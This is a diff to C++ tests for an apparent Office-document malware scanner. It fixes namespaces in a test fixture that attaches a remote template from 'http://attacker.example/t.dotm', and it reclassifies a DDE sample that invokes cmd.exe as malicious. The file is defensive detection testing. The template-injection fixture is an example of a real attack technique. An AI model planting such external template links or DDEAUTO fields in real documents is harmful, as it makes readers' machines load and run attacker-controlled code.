@@ -54,7 +54,8 @@ std::vector<testing::PkgMember> injectionParts() {
            RelationshipsWith(Rel("rId1", kAttached, "http://attacker.example/t.dotm", "External"))),
       Part("word/settings.xml",
            testing::XmlDecl() +
-               "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom/><w:attachedTemplate r:id=\"rId1\"/></w:settings>")};
+               "<w:settings xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\" "
+               "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><w:zoom/><w:attachedTemplate r:id=\"rId1\"/></w:settings>")};
 }
 
 class OoxmlScan : public ::testing::Test {
@@ -479,8 +480,11 @@ TEST_F(DefaultOoxmlRules, DroppersAndHarmlessDocuments) {
     EXPECT_EQ(Scan(c.path), c.name.empty() ? kClean : ScanAnswer(2, c.name));
   }
   // The harmless Office documents.
-  for (const char* doc : {"harmless-clean.docx", "harmless-clean.docm", "dde-test.docx"})
+  for (const char* doc : {"harmless-clean.docx", "harmless-clean.docm"})
     EXPECT_EQ(Scan(testing::OpenXMLTestData(doc)), kClean) << doc;
+  // The shared DDE sample's first field is DDEAUTO to cmd.exe, as Word and
+  // LibreOffice read its field code.
+  EXPECT_EQ(Scan(testing::OpenXMLTestData("dde-test.docx")), ScanAnswer(2, "MSWord.DDEAuto.a"));
   EXPECT_EQ(Scan(testing::OpenXMLTestData("sample_with_external_link_to_doc.docx")),
             ScanAnswer(2, "MSOffice.RemoteOLELink.gen"));
 }
